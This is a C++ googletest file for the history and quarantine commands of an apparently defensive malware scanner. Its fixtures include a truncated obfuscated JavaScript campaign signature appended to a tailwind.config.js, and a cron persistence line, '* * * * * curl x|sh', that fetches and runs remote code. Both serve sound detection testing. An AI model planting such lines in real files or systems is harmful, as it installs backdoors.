@@ -1,0 +1,752 @@
+// rookhollow:allow-signatures (the quarantine fixture below carries a campaign signature)
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+#include <fstream>
+#include <string>
+#include <vector>
+
+#include "base/filepath.h"
+#include "base/fs.h"
+#include "base/json.h"
+#include "base/timefmt.h"
+#include "cli/history_view.h"
+#include "journal/journal.h"
+#include "protect/protect.h"
+#include "support/cli_run.h"
+
+namespace rookhollow::testing {
+namespace {
+
+using cli::FormatHistory;
+using cli::FormatJournal;
+using cli::FormatJournalAll;
+using cli::ParseSince;
+using journal::Event;
+namespace tf = base::timefmt;
+
+// A literal campaign signature: appended to a config file it makes a CRITICAL cleanable finding.
+constexpr const char* kPayload =
+    "global['!']='8-270-2';var _$_1e42=(function(l,e){var h=l.length;var g=[];})();\n";
+
+void write_file(const std::string& path, const std::string& text) {
+  ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(path), 0700));
+  ASSERT_TRUE(base::fs::WriteFile(path, text, 0600));
+}
+
+std::string read_file(const std::string& path) {
+  auto r = base::fs::ReadFile(path);
+  return r ? *r : std::string();
+}
+
+std::string journal_lines(const std::vector<Event>& events) {
+  std::string out;
+  for (const auto& e : events) out += base::json::Marshal(journal::ToJson(e)) + "\n";
+  return out;
+}
+
+Event finding(std::string ts, std::string sev, std::string category, std::string title,
+              std::string path = {}) {
+  Event e;
+  e.TS = std::move(ts);
+  e.Ver = "0.5.3";
+  e.IOCs = "2026.1";
+  e.Ctx = "guard";
+  e.Kind = "finding";
+  e.Sev = std::move(sev);
+  e.Category = std::move(category);
+  e.Title = std::move(title);
+  e.Path = std::move(path);
+  e.Key = e.Category + "|" + e.Title + "|" + e.Path;
+  return e;
+}
+
+Event event(std::string ts, std::string kind) {
+  Event e;
+  e.TS = std::move(ts);
+  e.Ver = "0.5.3";
+  e.IOCs = "2026.1";
+  e.Ctx = "cli";
+  e.Kind = std::move(kind);
+  return e;
+}
+
+// A data directory with its own config.json; RunCli's HOME stays a fresh temp folder.
+class DataDir {
+ public:
+  explicit DataDir(const std::string& config = "{}") { write_file(dir() + "/config.json", config); }
+  const std::string& dir() const { return tmp_.path(); }
+  std::string file(const std::string& name) const { return dir() + "/" + name; }
+  CliResult run(const std::vector<std::string>& args, const std::string& cwd = {}) const {
+    return RunCli(args, {.cwd = cwd, .env = {{"ROOKHOLLOW_HOME", dir()}}});
+  }
+
+ private:
+  base::fs::TempDir tmp_{"rh-hist-"};
+};
+
+TEST(ParseSince, UnitsDatesAndErrors) {
+  const tf::Time now = tf::FromUnix(2'000'000'000);
+  struct Case {
+    std::string text;
+    int64_t back;  // seconds before now
+  };
+  for (const Case& c : {Case{"30m", 1800}, Case{"24h", 86400}, Case{" 7D ", 7 * 86400},
+                        Case{"+2w", 2 * 604800}, Case{"0h", 0}}) {
+    auto t = ParseSince(c.text, now);
+    ASSERT_TRUE(t) << c.text;
+    EXPECT_EQ(tf::Unix(*t), 2'000'000'000 - c.back) << c.text;
+  }
+  auto none = ParseSince("  ", now);
+  ASSERT_TRUE(none);
+  EXPECT_EQ(*none, tf::Time{});
+  auto day = ParseSince("2026-10-01", now);  // local midnight; the tests run with TZ unset or UTC
+  ASSERT_TRUE(day);
+  EXPECT_EQ(tf::Format(*day, "2006-01-02 15:04:05"), "2026-10-01 00:00:00");
+  for (const char* bad : {"10x", "-3d", "d", "+d", "1.5h", "2026-13-01", "7 d"}) {
+    auto t = ParseSince(bad, now);
+    ASSERT_FALSE(t) << bad;
+  }
+  EXPECT_EQ(ParseSince("Ten\"X", now).error().message,
+            "--since \"ten\\\"x\": use 30m, 24h, 7d, 2w or a date like 2026-10-01");
+}
+
+TEST(HistoryView, RowHelpers) {
+  Event f = finding("t", "HIGH", "fake_font", "Fake font");
+  f.Threat = "Trojan:JS/PolinRider.FakeFont";
+  EXPECT_EQ(cli::Label(f), "Fake font");  // a finding below CRITICAL shows its title
+  f.Sev = "CRITICAL";
+  EXPECT_EQ(cli::Label(f), "Trojan:JS/PolinRider.FakeFont");
+  f.Threat = std::string(45, 'a');
+  EXPECT_EQ(cli::Label(f), std::string(43, 'a') + "\u2026");
+  f.Threat = std::string(44, 'a');
+  EXPECT_EQ(cli::Label(f), std::string(44, 'a'));
+
+  struct StateCase {
+    std::string action, state;
+  };
+  for (const auto& c : {StateCase{"kept (user decision, unchanged file)", "allowed"},
+                        StateCase{"quarantine failed: x", "FAILED"},
+                        StateCase{"would have: quarantined", "dry-run"},
+                        StateCase{"quarantined to /q", "handled"}, StateCase{"", "open"}}) {
+    Event e = f;
+    e.Action = c.action;
+    EXPECT_EQ(cli::State(e), c.state) << c.action;
+  }
+
+  Event t = event("t", "action");
+  EXPECT_EQ(cli::Target(t), "");
+  t.Data["line"] = "* * * * * x";
+  EXPECT_EQ(cli::Target(t), "* * * * * x");
+  t.Data["name"] = "";
+  EXPECT_EQ(cli::Target(t), "* * * * * x");  // an empty name falls through
+  t.Data["name"] = "EvilTask";
+  EXPECT_EQ(cli::Target(t), "EvilTask");
+  t.PID = 77;
+  EXPECT_EQ(cli::Target(t), "pid 77");
+  t.Path = "/p";
+  EXPECT_EQ(cli::Target(t), "/p");
+
+  EXPECT_EQ(cli::GoValue(base::json::Json(1234567)), "1.234567e+06");
+  EXPECT_EQ(cli::GoValue(base::json::Json(100000)), "100000");
+  EXPECT_EQ(cli::GoValue(base::json::Json(4.25)), "4.25");
+  EXPECT_EQ(cli::GoValue(base::json::Json(0.00001)), "1e-05");
+  EXPECT_EQ(cli::GoValue(base::json::Json(nullptr)), "<nil>");
+  EXPECT_EQ(cli::GoValue(base::json::Json::parse(R"({"b":[1,"x"],"a":true})")),
+            "map[a:true b:[1 x]]");
+}
+
+std::vector<Event> default_view_events() {
+  std::vector<Event> ev;
+  // Seen first, so sorted first: a WARNING with a 50-byte title the user kept.
+  Event longer = finding("2026-10-01T07:00:00Z", "WARNING", "install_script",
+                         "01234567890123456789012345678901234567890123456789", "/p/package.json");
+  longer.Why = "wl";
+  longer.Action = "kept (user decision, unchanged file)";
+  ev.push_back(longer);
+  // The first of two sightings of one C2 address by two processes.
+  Event c2a = finding("2026-10-01T08:00:00Z", "CRITICAL", "c2_connection", "C2 1.2.3.4 (pid 100)");
+  c2a.Threat = "Trojan:Script/PolinRider.C2";
+  c2a.PID = 100;
+  c2a.Matched = "1.2.3.4";
+  c2a.Key = "c2_connection|C2 1.2.3.4 (pid 100)|";
+  c2a.Why = "wc";
+  ev.push_back(c2a);
+  // Twelve sightings of one fake font.
+  for (int i = 0; i < 12; ++i) {
+    Event f = finding(fmt::format("2026-10-01T09:{:02}:00Z", i), "HIGH", "fake_font",
+                      "Fake font file", "/p/a.woff2");
+    f.Why = "w1";
+    ev.push_back(f);
+  }
+  Event clean = event("2026-10-01T09:30:00Z", "action");
+  clean.Ctx = "scan";
+  clean.Threat = "Trojan:JS/PolinRider.ConfigInject";
+  clean.Title = "PolinRider signature in tailwind.config.js";
+  clean.Path = "/p/tailwind.config.js";
+  clean.Action = "clean";
+  clean.Response = "Payload stripped.";
+  clean.Data = {{"removed_bytes", 79}, {"copy", "/q/1/tailwind.config.js"}};
+  ev.push_back(clean);
+  Event asked = event("2026-10-01T09:31:00Z", "decision");
+  asked.Title = "Fake font file";
+  asked.Path = "/p/a.woff2";
+  asked.Action = "keep";
+  asked.Note = "asked before acting: Delete the file";
+  ev.push_back(asked);
+  Event err = event("2026-10-01T09:32:00Z", "error");
+  err.Ctx = "guard";
+  err.Title = "quick pass panicked";
+  err.Note = "boom\x1b[2J";
+  ev.push_back(err);
+  Event dry = event("2026-10-01T09:33:00Z", "action");
+  dry.Title = "X";
+  dry.Path = "/p/x\tjs";
+  dry.Action = "quarantine";
+  dry.OK = false;
+  dry.Data = {{"dry_run", true}};
+  ev.push_back(dry);
+  Event sweep = event("2026-10-01T09:34:00Z", "sweep");
+  sweep.Title = "full sweep";
+  ev.push_back(sweep);
+  // The second sighting of the C2 address, from another process: the latest detection.
+  Event c2b = c2a;
+  c2b.TS = "2026-10-01T10:00:00Z";
+  c2b.Title = "C2 1.2.3.4 (pid 200)";
+  c2b.PID = 200;
+  c2b.Key = "c2_connection|C2 1.2.3.4 (pid 200)|";
+  c2b.Action = "kill failed: permission denied";
+  c2b.Response = "r2";
+  ev.push_back(c2b);
+  return ev;
+}
+
+TEST(HistoryView, DefaultViewCollapsesAndListsActions) {
+  const std::string want =
+      "  DETECTIONS (each finding once; --all shows every sighting)\n"
+      "  last seen        severity  state    seen   what\n"
+      "  2026-10-01 07:00 WARNING   allowed  1x     "
+      "0123456789012345678901234567890123456789012\u2026  /p/package.json\n"
+      "      why: wl\n"
+      "  2026-10-01 09:11 HIGH      open     12x    Fake font file  /p/a.woff2\n"
+      "      why: w1\n"
+      "      first seen: 2026-10-01 09:00\n"
+      "  2026-10-01 10:00 CRITICAL  FAILED   2x     Trojan:Script/PolinRider.C2  pid 200\n"
+      "      why: wc\n"
+      "      response: r2\n"
+      "      first seen: 2026-10-01 08:00\n"
+      "\n"
+      "  ACTIONS AND DECISIONS\n"
+      "  when             action      threat                                       target\n"
+      "  2026-10-01 09:30 clean       Trojan:JS/PolinRider.ConfigInject            "
+      "/p/tailwind.config.js  (79 bytes stripped)\n"
+      "      why: Payload stripped.\n"
+      "  2026-10-01 09:31 user:keep   Fake font file                               /p/a.woff2\n"
+      "      note: asked before acting: Delete the file\n"
+      "  2026-10-01 09:32 ERROR       quick pass panicked                          \n"
+      "      note: boom\\x1b[2J\n"
+      "  2026-10-01 09:33 quarantine  X                                            "
+      "/p/x\\tjs  [failed]  [dry-run]\n"
+      "\n"
+      "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
+      "sweep | --path TEXT | --archive\n"
+      "  rookhollow history --restore <path> | --allow <path> [--note \"why\"] | --remove "
+      "<path>\n";
+  EXPECT_EQ(FormatJournal(default_view_events(), 50, false), want);
+  EXPECT_EQ(FormatJournal(default_view_events(), 0, false), want);  // 0 keeps every row
+}
+
+TEST(HistoryView, DefaultViewLimitAndDetails) {
+  // The limit keeps the last detections and the last actions, each on its own.
+  const std::string want =
+      "  DETECTIONS (each finding once; --all shows every sighting)\n"
+      "  last seen        severity  state    seen   what\n"
+      "  2026-10-01 10:00 CRITICAL  FAILED   2x     Trojan:Script/PolinRider.C2  pid 200\n"
+      "      why: wc\n"
+      "      response: r2\n"
+      "      first seen: 2026-10-01 08:00\n"
+      "      finding: C2 1.2.3.4 (pid 200)\n"
+      "      matched: 1.2.3.4\n"
+      "      via: guard, v0.5.3, indicators 2026.1\n"
+      "\n"
+      "  ACTIONS AND DECISIONS\n"
+      "  when             action      threat                                       target\n"
+      "  2026-10-01 09:33 quarantine  X                                            "
+      "/p/x\\tjs  [failed]  [dry-run]\n"
+      "      via: cli, v0.5.3, indicators 2026.1\n"
+      "\n"
+      "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
+      "sweep | --path TEXT | --archive\n"
+      "  rookhollow history --restore <path> | --allow <path> [--note \"why\"] | --remove "
+      "<path>\n";
+  EXPECT_EQ(FormatJournal(default_view_events(), 1, true), want);
+
+  // The long title follows as "finding:" under its cut label; the copy and the note show too.
+  std::vector<Event> ev = default_view_events();
+  std::string details = FormatJournal({ev[0], ev[14]}, 50, true);
+  EXPECT_NE(details.find("      finding: 01234567890123456789012345678901234567890123456789\n"
+                         "      via: guard, v0.5.3, indicators 2026.1\n"),
+            std::string::npos)
+      << details;
+  EXPECT_NE(details.find("      why: Payload stripped.\n"
+                         "      finding: PolinRider signature in tailwind.config.js\n"
+                         "      copy: /q/1/tailwind.config.js\n"
+                         "      via: scan, v0.5.3, indicators 2026.1\n"),
+            std::string::npos)
+      << details;
+
+  // Only sweeps: neither part has a row.
+  EXPECT_EQ(FormatJournal({ev[18]}, 50, false), "  Nothing recorded for this selection.\n");
+}
+
+TEST(HistoryView, EveryEventView) {
+  std::vector<Event> ev;
+  Event start = event("2026-10-01T09:00:00Z", "sweep");
+  start.Title = "full sweep started";
+  ev.push_back(start);
+  Event end = event("2026-10-01T09:05:00Z", "sweep");
+  end.Title = "full sweep";
+  end.Data = {{"repos", 12}, {"critical", 1}, {"high", 0}, {"seconds", 4.5}};
+  ev.push_back(end);
+  Event f =
+      finding("2026-10-01T09:05:01Z", "CRITICAL", "config_injection", "Sig in a.js", "/p/a.js");
+  f.Threat = "Trojan:JS/PolinRider.ConfigInject";
+  f.Why = "why-f";
+  f.Response = "resp-f";
+  f.Action = "quarantined to /q/a.js";
+  ev.push_back(f);
+  Event act = event("2026-10-01T09:05:02Z", "action");
+  act.Action = "kill";
+  act.PID = 42;
+  act.Title = "node evil";
+  act.OK = false;
+  ev.push_back(act);
+  Event dec = event("2026-10-01T09:05:03Z", "decision");
+  dec.Action = "delete";
+  dec.Path = "/p/b.js";
+  ev.push_back(dec);
+  Event err = event("2026-10-01T09:06:00Z", "error");
+  err.Title = "watcher panicked";
+  err.Note = "stack";
+  ev.push_back(err);
+
+  EXPECT_EQ(FormatJournalAll(ev, 50, false),
+            "  when             kind      severity  what\n"
+            "  2026-10-01 09:00 sweep               full sweep started\n"
+            "  2026-10-01 09:05 sweep               full sweep: 12 repos, 1 critical, 0 high, "
+            "<nil> warning in 4.5s\n"
+            "  2026-10-01 09:05 finding   CRITICAL  Trojan:JS/PolinRider.ConfigInject  /p/a.js  "
+            "-> quarantined to /q/a.js\n"
+            "      why: why-f\n"
+            "      response: resp-f\n"
+            "  2026-10-01 09:05 action              kill  node evil  pid 42  [failed]\n"
+            "  2026-10-01 09:05 decision            user answered delete  /p/b.js\n"
+            "  2026-10-01 09:06 error               watcher panicked\n"
+            "      stack\n");
+
+  // With upload marks: the fifth column, and "central upload:" among the details.
+  for (size_t i = 0; i < ev.size(); ++i) ev[i].Uploaded = i % 2 == 0;
+  EXPECT_EQ(FormatJournalAll(ev, 2, true),
+            "  when             kind      severity  upload    what\n"
+            "  2026-10-01 09:05 decision            uploaded  user answered delete  /p/b.js\n"
+            "      via: cli, v0.5.3, indicators 2026.1\n"
+            "      central upload: uploaded\n"
+            "  2026-10-01 09:06 error               waiting   watcher panicked\n"
+            "      note: stack\n"
+            "      via: cli, v0.5.3, indicators 2026.1\n"
+            "      central upload: waiting\n");
+}
+
+std::vector<protect::Entry> history_entries() {
+  protect::Entry clean;
+  clean.TS = "2026-10-01T09:30:00";
+  clean.Type = "clean";
+  clean.Original = "/p/tailwind.config.js";
+  clean.Copy = "/q/1/tailwind.config.js";
+  clean.Title = "PolinRider signature in tailwind.config.js";
+  clean.Threat = "Trojan:JS/PolinRider.ConfigInject";
+  clean.Evidence = {"literal signature \"x\""};
+  clean.RemovedBytes = 79;
+  clean.Reason = "Payload stripped.";
+  protect::Entry kill;
+  kill.TS = "2026-10-01T09:31:00";
+  kill.Type = "kill";
+  kill.PID = 4242;
+  kill.Cmd = "node evil.js";
+  kill.Title = "Malicious process with a title longer than thirty-eight bytes";
+  kill.Evidence = {"cmdline marker", "second"};
+  kill.OK = false;
+  protect::Entry task;
+  task.TS = "2026-10-01T09:32:00";
+  task.Type = "schtask";
+  task.Name = "EvilTask";
+  task.Title = "T";
+  task.Threat = "T";
+  task.DryRun = true;
+  protect::Entry cron;
+  cron.TS = "2026-10-01T09:33:00";
+  cron.Type = "cron";
+  cron.Line = "* * * * * curl x|sh";
+  cron.Threat = "Backdoor:Script/PolinRider.Persist";
+  return {clean, kill, task, cron};
+}
+
+const char* const kHistoryTable =
+    "  when                action      threat                                 path\n"
+    "  2026-10-01T09:30:00 clean       Trojan:JS/PolinRider.ConfigInject      "
+    "/p/tailwind.config.js  (79 bytes stripped)\n"
+    "      why: Payload stripped.\n"
+    "  2026-10-01T09:31:00 kill        Malicious process with a title longer  pid 4242  "
+    "[failed]\n"
+    "      why: cmdline marker\n"
+    "  2026-10-01T09:32:00 schtask     T                                      EvilTask  "
+    "[dry-run]\n"
+    "  2026-10-01T09:33:00 cron        Backdoor:Script/PolinRider.Persist     "
+    "* * * * * curl x|sh\n"
+    "\n  rookhollow history --details | --restore <path> | --allow <path> | --remove <path>\n";
+
+TEST(HistoryView, ProtectionHistoryTable) {
+  EXPECT_EQ(FormatHistory(history_entries(), false), kHistoryTable);
+  EXPECT_EQ(FormatHistory(history_entries(), true),
+            "  when                action      threat                                 path\n"
+            "  2026-10-01T09:30:00 clean       Trojan:JS/PolinRider.ConfigInject      "
+            "/p/tailwind.config.js  (79 bytes stripped)\n"
+            "      why: Payload stripped.\n"
+            "      finding: PolinRider signature in tailwind.config.js\n"
+            "      - literal signature \"x\"\n"
+            "      copy: /q/1/tailwind.config.js\n"
+            "  2026-10-01T09:31:00 kill        Malicious process with a title longer  pid 4242  "
+            "[failed]\n"
+            "      why: cmdline marker\n"
+            "      finding: Malicious process with a title longer than thirty-eight bytes\n"
+            "      - cmdline marker\n"
+            "      - second\n"
+            "      cmd: node evil.js\n"
+            "  2026-10-01T09:32:00 schtask     T                                      EvilTask  "
+            "[dry-run]\n"
+            "  2026-10-01T09:33:00 cron        Backdoor:Script/PolinRider.Persist     "
+            "* * * * * curl x|sh\n"
+            "\n  rookhollow history --details | --restore <path> | --allow <path> | --remove "
+            "<path>\n");
+}
+
+// ---- the command, run as the built program ----
+
+// Events far in the past and far in the future, so that ages never depend on today.
+std::vector<Event> aged_events() {
+  Event old_f =
+      finding("2001-02-03T04:05:06Z", "CRITICAL", "config_injection", "Old sig", "/p/old.js");
+  old_f.Threat = "Trojan:JS/PolinRider.ConfigInject";
+  old_f.Why = "old why";
+  Event new_w =
+      finding("2099-01-01T00:00:00Z", "WARNING", "history_payload", "New warn", "/p/new.js");
+  new_w.Why = "new why";
+  Event new_h = finding("2099-01-02T00:00:00Z", "HIGH", "fake_font", "New high", "/p/n.woff2");
+  new_h.Why = "high why";
+  Event sweep = event("2099-01-03T00:00:00Z", "sweep");
+  sweep.Title = "scan started";
+  return {old_f, new_w, new_h, sweep};
+}
+
+TEST(HistoryCommand, SelectionOptions) {
+  DataDir d;
+  write_file(d.file("journal.jsonl"), journal_lines(aged_events()) + "not json\n{\"ts\":\"x\"}\n");
+
+  CliResult since = d.run({"history", "--since", "7d", "--kind", "finding"});
+  EXPECT_EQ(since.code, 0);
+  EXPECT_EQ(since.out,
+            "  when             kind      severity  what\n"
+            "  2099-01-01 00:00 finding   WARNING   New warn  /p/new.js\n"
+            "      why: new why\n"
+            "  2099-01-02 00:00 finding   HIGH      New high  /p/n.woff2\n"
+            "      why: high why\n");
+
+  // A severity alone selects findings; an unknown name counts as HIGH; "info" has no bound.
+  CliResult bogus = d.run({"history", "--severity", "bogus", "--all"});
+  EXPECT_EQ(bogus.out,
+            "  when             kind      severity  what\n"
+            "  2001-02-03 04:05 finding   CRITICAL  Trojan:JS/PolinRider.ConfigInject  /p/old.js\n"
+            "      why: old why\n"
+            "  2099-01-02 00:00 finding   HIGH      New high  /p/n.woff2\n"
+            "      why: high why\n");
+  CliResult info = d.run({"history", "--severity", "info", "--json", "--limit", "0"});
+  auto parsed = base::json::Parse(info.out);
+  ASSERT_TRUE(parsed) << info.out;
+  EXPECT_EQ(parsed->size(), 3u);
+  // A severity bound drops events without one, whatever --kind says.
+  CliResult sweeps = d.run({"history", "--severity", "warning", "--kind", "sweep"});
+  EXPECT_EQ(sweeps.out, "  i Nothing recorded for this selection.\n");
+
+  CliResult path = d.run({"history", "--path", "N.WOFF", "--limit", "1"});
+  EXPECT_EQ(path.out,
+            "  DETECTIONS (each finding once; --all shows every sighting)\n"
+            "  last seen        severity  state    seen   what\n"
+            "  2099-01-02 00:00 HIGH      open     1x     New high  /p/n.woff2\n"
+            "      why: high why\n"
+            "\n"
+            "  rookhollow history --all | --details | --severity critical | --since 7d | --kind "
+            "sweep | --path TEXT | --archive\n"
+            "  rookhollow history --restore <path> | --allow <path> [--note \"why\"] | --remove "
+            "<path>\n");
+
+  CliResult bad = d.run({"history", "--since", "10x"});
+  EXPECT_EQ(bad.code, 2);
+  EXPECT_EQ(bad.out, "  x --since \"10x\": use 30m, 24h, 7d, 2w or a date like 2026-10-01\n");
+  EXPECT_EQ(d.run({"history", "--since", "-3d"}).code, 2);
+  CliResult date = d.run({"history", "--since", "2099-01-02", "--all"});
+  EXPECT_EQ(date.out,
+            "  when             kind      severity  what\n"
+            "  2099-01-02 00:00 finding   HIGH      New high  /p/n.woff2\n"
+            "      why: high why\n"
+            "  2099-01-03 00:00 sweep               scan started\n");
+
+  CliResult none = d.run({"history", "--path", "nothing-like-this"});
+  EXPECT_EQ(none.code, 0);
+  EXPECT_EQ(none.out, "  i Nothing recorded for this selection.\n");
+  EXPECT_EQ(d.run({"history", "--path", "nothing-like-this", "--json"}).out, "null\n");
+
+  CliResult opt = d.run({"history", "--bogus"});
+  EXPECT_EQ(opt.code, 2);
+  EXPECT_NE(opt.err.find("Usage: rookhollow history [filters]"), std::string::npos);
+  EXPECT_EQ(d.run({"history", "-h"}).code, 2);
+}
+
+TEST(HistoryCommand, JsonKeepsRawTextAndTheLimit) {
+  DataDir d;
+  Event f = finding("2099-01-01T00:00:00Z", "HIGH", "fake_font", "a\x1b]0;x\x07 <b>&", "/p/a");
+  Event g = finding("2099-01-02T00:00:00Z", "HIGH", "fake_font", "second", "/p/b");
+  write_file(d.file("journal.jsonl"), journal_lines({f, g}));
+  CliResult r = d.run({"history", "--json", "--limit", "1"});
+  EXPECT_EQ(r.code, 0);
+  EXPECT_EQ(r.out,
+            "[\n  {\n    \"ts\": \"2099-01-02T00:00:00Z\",\n    \"ver\": \"0.5.3\",\n"
+            "    \"iocs\": \"2026.1\",\n    \"ctx\": \"guard\",\n    \"kind\": \"finding\",\n"
+            "    \"sev\": \"HIGH\",\n    \"category\": \"fake_font\",\n    \"title\": \"second\",\n"
+            "    \"path\": \"/p/b\",\n    \"key\": \"fake_font|second|/p/b\"\n  }\n]\n");
+  CliResult all = d.run({"history", "--json"});
+  EXPECT_NE(all.out.find("\"title\": \"a\\u001b]0;x\\u0007 \\u003cb\\u003e\\u0026\""),
+            std::string::npos)
+      << all.out;
+  // The terminal views escape the same title.
+  CliResult text = d.run({"history", "--all"});
+  EXPECT_NE(text.out.find("a\\x1b]0;x\\x07 <b>&  /p/a\n"), std::string::npos) << text.out;
+}
+
+TEST(HistoryCommand, NotUploadedNeedsAnUploadURL) {
+  DataDir d;
+  write_file(d.file("journal.jsonl"), journal_lines(aged_events()));
+  CliResult r = d.run({"history", "--not-uploaded"});
+  EXPECT_EQ(r.code, 2);
+  EXPECT_EQ(r.out,
+            "  x upload_url is not set, so nothing is uploaded from this machine. See: "
+            "rookhollow help feedback\n");
+}
+
+// Runs the command in this process, so that a test can install the upload marker.
+CliResult run_in_process(const std::string& data_dir, const std::vector<std::string>& args) {
+  base::fs::TempDir home("rh-hist-home-");
+  ::setenv("ROOKHOLLOW_HOME", data_dir.c_str(), 1);
+  ::setenv("HOME", home.path().c_str(), 1);
+  ::testing::internal::CaptureStdout();
+  CliResult r;
+  r.code = cli::CmdHistory(args);
+  r.out = ::testing::internal::GetCapturedStdout();
+  ::unsetenv("ROOKHOLLOW_HOME");
+  return r;
+}
+
+TEST(HistoryCommand, NotUploadedShowsWaitingEventsOfArchivesToo) {
+  DataDir d(R"({"upload_url": "https://upload.example.invalid/rest/v1/events"})");
+  Event archived = finding("2098-12-31T00:00:00Z", "HIGH", "fake_font", "Archived", "/p/z");
+  archived.Why = "az";
+  write_file(d.file("journal-20990101-000000000.jsonl"), journal_lines({archived}));
+  write_file(d.file("journal.jsonl"), journal_lines(aged_events()));
+
+  // Marks every live event on an odd line as sent.
+  cli::HistoryUploadMarker() = [](const cli::Ctx&, std::vector<Event>& events) {
+    for (auto& e : events) e.Uploaded = e.File == "journal.jsonl" && e.Line % 2 == 1;
+  };
+  CliResult r = run_in_process(d.dir(), {"--not-uploaded"});
+  CliResult marked = run_in_process(d.dir(), {"--all", "--since", "2099-01-02"});
+  cli::HistoryUploadMarker() = nullptr;
+
+  EXPECT_EQ(r.code, 0);
+  EXPECT_EQ(r.out,
+            "  when             kind      severity  upload    what\n"
+            "  2098-12-31 00:00 finding   HIGH      waiting   Archived  /p/z\n"
+            "      why: az\n"
+            "  2001-02-03 04:05 finding   CRITICAL  waiting   "
+            "Trojan:JS/PolinRider.ConfigInject  /p/old.js\n"
+            "      why: old why\n"
+            "  2099-01-02 00:00 finding   HIGH      waiting   New high  /p/n.woff2\n"
+            "      why: high why\n");
+  EXPECT_EQ(marked.out,
+            "  when             kind      severity  upload    what\n"
+            "  2099-01-02 00:00 finding   HIGH      waiting   New high  /p/n.woff2\n"
+            "      why: high why\n"
+            "  2099-01-03 00:00 sweep               uploaded  scan started\n");
+}
+
+TEST(HistoryCommand, ProtectionHistoryWithTheJournalOff) {
+  DataDir d(R"({"journal": false})");
+  CliResult empty = d.run({"history"});
+  EXPECT_EQ(empty.code, 0);
+  EXPECT_EQ(empty.out, "  i Protection history is empty.\n");
+  EXPECT_EQ(d.run({"history", "--json"}).out, "null\n");
+
+  std::string index;
+  for (const auto& e : history_entries()) index += base::json::Marshal(protect::ToJson(e)) + "\n";
+  write_file(d.file("quarantine/index.jsonl"), index + "garbage\n");
+  CliResult table = d.run({"history"});
+  EXPECT_EQ(table.code, 0);
+  EXPECT_EQ(table.out, kHistoryTable);
+  EXPECT_FALSE(base::fs::Exists(d.file("journal.jsonl")));
+
+  CliResult last = d.run({"history", "--json", "--limit", "1"});
+  EXPECT_EQ(last.out,
+            "[\n  {\n    \"ts\": \"2026-10-01T09:33:00\",\n    \"type\": \"cron\",\n"
+            "    \"threat\": \"Backdoor:Script/PolinRider.Persist\",\n"
+            "    \"line\": \"* * * * * curl x|sh\"\n  }\n]\n");
+}
+
+TEST(HistoryCommand, FirstRunImportsTheProtectionHistory) {
+  DataDir d;
+  std::string index;
+  for (const auto& e : history_entries()) index += base::json::Marshal(protect::ToJson(e)) + "\n";
+  write_file(d.file("quarantine/index.jsonl"), index);
+  CliResult r = d.run({"history", "--kind", "action"});
+  EXPECT_EQ(r.code, 0);
+  EXPECT_TRUE(r.out.starts_with("  when             kind      severity  what\n")) << r.out;
+  EXPECT_NE(r.out.find("action              cron  Backdoor:Script/PolinRider.Persist  "
+                       "* * * * * curl x|sh\n"),
+            std::string::npos)
+      << r.out;
+  EXPECT_NE(read_file(d.file("journal.jsonl")).find("\"ctx\":\"imported\""), std::string::npos);
+}
+
+// A repository whose tailwind.config.js carries an appended payload, fixed by a real scan.
+class Quarantined : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    write_file(target(), std::string(kClean) + kPayload);
+    write_file(repo_.path() + "/package.json", "{\"name\":\"x\"}\n");
+    fix();
+  }
+  void fix() {
+    CliResult r = data_.run({"scan", "--fix", "--no-system", repo_.path()});
+    ASSERT_EQ(r.code, 1) << r.out << r.err;
+    ASSERT_EQ(read_file(target()), kClean) << r.out;
+  }
+  std::string target() const { return repo_.path() + "/tailwind.config.js"; }
+
+  static constexpr const char* kClean = "module.exports = { content: [] };\n";
+  base::fs::TempDir repo_{"rh-hist-repo-"};
+  DataDir data_;
+};
+
+TEST_F(Quarantined, RestorePutsTheOriginalBack) {
+  // The path must equal the recorded original exactly.
+  CliResult rel = data_.run({"history", "--restore", "./tailwind.config.js"}, repo_.path());
+  EXPECT_EQ(rel.code, 1);
+  EXPECT_EQ(rel.out, "  x No quarantine entry for ./tailwind.config.js\n");
+  EXPECT_EQ(read_file(target()), kClean);
+
+  // restore PATH extra: only PATH; restore, allow and remove together: only restore.
+  CliResult r = data_.run({"restore", target(), "/elsewhere"});
+  EXPECT_EQ(r.code, 0);
+  EXPECT_EQ(r.out, "  + Restored " + target() +
+                       ". It is malicious as far as the scanner knows: re-scan before use.\n");
+  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);
+
+  write_file(target(), kClean);
+  CliResult both =
+      data_.run({"history", "--remove", target(), "--allow", target(), "--restore", target()});
+  EXPECT_EQ(both.code, 0);
+  EXPECT_TRUE(both.out.starts_with("  + Restored ")) << both.out;
+  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);
+  EXPECT_FALSE(base::fs::Exists(data_.file("decisions.json")));
+
+  // Each restore is an action of the command line in the journal.
+  CliResult acts = data_.run({"history", "--kind", "action", "--path", "tailwind"});
+  EXPECT_NE(acts.out.find("action              restore    " + target() + "\n"), std::string::npos)
+      << acts.out;
+  EXPECT_NE(read_file(data_.file("journal.jsonl")).find("\"ctx\":\"cli\",\"kind\":\"action\""),
+            std::string::npos);
+
+  // restore without a path, or with an option, is the default history view.
+  for (const std::vector<std::string>& args :
+       {std::vector<std::string>{"restore"}, std::vector<std::string>{"restore", "--json"}}) {
+    CliResult view = data_.run(args);
+    EXPECT_EQ(view.code, 0);
+    EXPECT_TRUE(
+        view.out.starts_with("  DETECTIONS (each finding once; --all shows every "
+                             "sighting)\n"))
+        << view.out;
+    EXPECT_NE(view.out.find("  ACTIONS AND DECISIONS\n"), std::string::npos);
+  }
+}
+
+TEST_F(Quarantined, AllowRestoresAndRemembers) {
+  CliResult r = data_.run({"history", "--allow", target(), "--note", "my own build file"});
+  EXPECT_EQ(r.code, 0);
+  EXPECT_EQ(r.out, "  + Restored and allowed " + target() +
+                       " (this exact content will not be flagged again for 30 days)\n");
+  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);
+  auto decisions = base::json::Parse(read_file(data_.file("decisions.json")));
+  ASSERT_TRUE(decisions);
+  EXPECT_EQ((*decisions)[target()]["decision"], "keep");
+  EXPECT_EQ((*decisions)[target()]["title"], "allowed by user");
+
+  CliResult view = data_.run({"history", "--kind", "feedback"});
+  EXPECT_NE(view.out.find("feedback            marked as a false positive\n"), std::string::npos)
+      << view.out;
